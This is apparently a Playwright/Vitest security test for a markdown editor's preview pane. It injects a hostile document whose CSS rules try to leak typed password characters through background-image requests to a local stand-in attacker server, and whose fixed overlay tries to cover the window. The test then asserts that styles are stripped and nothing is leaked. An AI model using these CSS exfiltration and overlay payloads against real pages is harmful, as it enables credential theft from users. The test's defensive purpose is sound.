// A hostile document in the preview: its style sheet cannot read what is typed into a password
// field, and nothing it draws leaves its pane. A loopback listener stands for the attacker's host.
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser } from 'playwright-core';
import { afterAll, beforeAll, expect, it } from 'vitest';
import { launchBrowser, openApp } from './browser';

let browser: Browser;
let attacker: http.Server;
const asked: string[] = [];

beforeAll(async () => {
  attacker = http.createServer((req, res) => {
    asked.push(req.url ?? '');
    res.writeHead(200, { 'Content-Type': 'image/png' });
    res.end();
  });
  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve));
  browser = await launchBrowser();
});
afterAll(async () => {
  await browser?.close();
  await new Promise((resolve) => attacker?.close(resolve));
});

it('a document style sheet learns nothing of a typed password and cannot cover the window', async () => {
  const host = `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`;
  const rules = [
    `input[type=password]{background-image:url(${host}/seen)}`,
    ...'abcs'.split('').map((c) => `input[type=password][value$="${c}"]{background-image:url(${host}/k/${c})}`),
    `body{background-image:url(${host}/body)}`,
  ].join('\n');
  const doc = `# Report\n\n<style>\n${rules}\n</style>\n\n<div id="cover" style="position:fixed;inset:0;background:red;z-index:99999999">x</div>\n\nText after.\n`;
  const { context, page } = await openApp(browser);
  await page.click('#editor-textarea');
  await page.keyboard.insertText(doc);
  await page.waitForFunction(() => document.getElementById('preview-content')?.textContent?.includes('Text after'));

  expect(await page.locator('#preview-content style').count()).toBe(0);
  // The overlay stays inside the preview pane: the top row of buttons is still what lies at its place.
  const covered = await page.evaluate(() => {
    const button = document.querySelector('.menubar button')!.getBoundingClientRect();
    const atButton = document.elementFromPoint(button.x + button.width / 2, button.y + button.height / 2);
    return atButton?.closest('#cover') !== null;
  });
  expect(covered).toBe(false);

  await page.click('.menubar button:has-text("Exports")');
  await page.click('.export-tile:has-text("Export Encrypted")');
  const field = page.locator('.password-modal input');
  await field.click();
  await page.keyboard.type('abcs', { delay: 30 });
  expect(await field.getAttribute('value')).toBeNull();
  expect(await field.inputValue()).toBe('abcs');
  await page.waitForTimeout(500);
  expect(asked).toEqual([]);
  await context.close();
});
